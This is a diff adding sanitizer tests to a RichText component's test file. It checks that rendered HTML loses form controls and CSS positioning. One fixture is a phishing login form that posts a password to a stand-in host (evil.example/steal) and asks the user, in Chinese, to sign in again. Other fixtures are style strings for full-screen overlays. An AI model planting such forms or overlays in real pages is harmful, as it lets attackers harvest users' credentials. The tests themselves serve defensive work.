@@ -18,6 +18,27 @@ describe('RichText', () => {
     expect(el.querySelector('a')?.getAttribute('href') ?? '').not.toContain('javascript')
   })
 
+  it('drops forms and their controls, which could pose as the app’s own sign-in', () => {
+    const html =
+      '<form action="https://evil.example/steal"><p>请重新登录</p><input name="password" type="password">' +
+      '<button>登录</button><textarea></textarea><select><option>1</option></select></form>'
+    const el = mount(RichText, { props: { html } }).element
+    expect(el.querySelector('form, input, button, textarea, select, option')).toBeNull()
+    expect(el.textContent).toContain('请重新登录')
+  })
+
+  it.each([
+    'position:fixed;inset:0;z-index:9999;color:red',
+    'POSITION: FIXED; color: red',
+    'color:red; position: sticky; top: 0',
+    'position:absolute !important;color:red',
+  ])('takes the positioning out of style="%s" and keeps the rest', (style) => {
+    const el = mount(RichText, { props: { html: `<div style="${style}">x</div>` } }).element
+    const div = el.querySelector('div div, div > div') as HTMLElement
+    expect(div.style.position).toBe('')
+    expect(div.style.color).toBe('red')
+  })
+
   it('renders nothing for missing markup', () => {
     expect(mount(RichText, { props: { html: null } }).element.innerHTML).toBe('')
   })
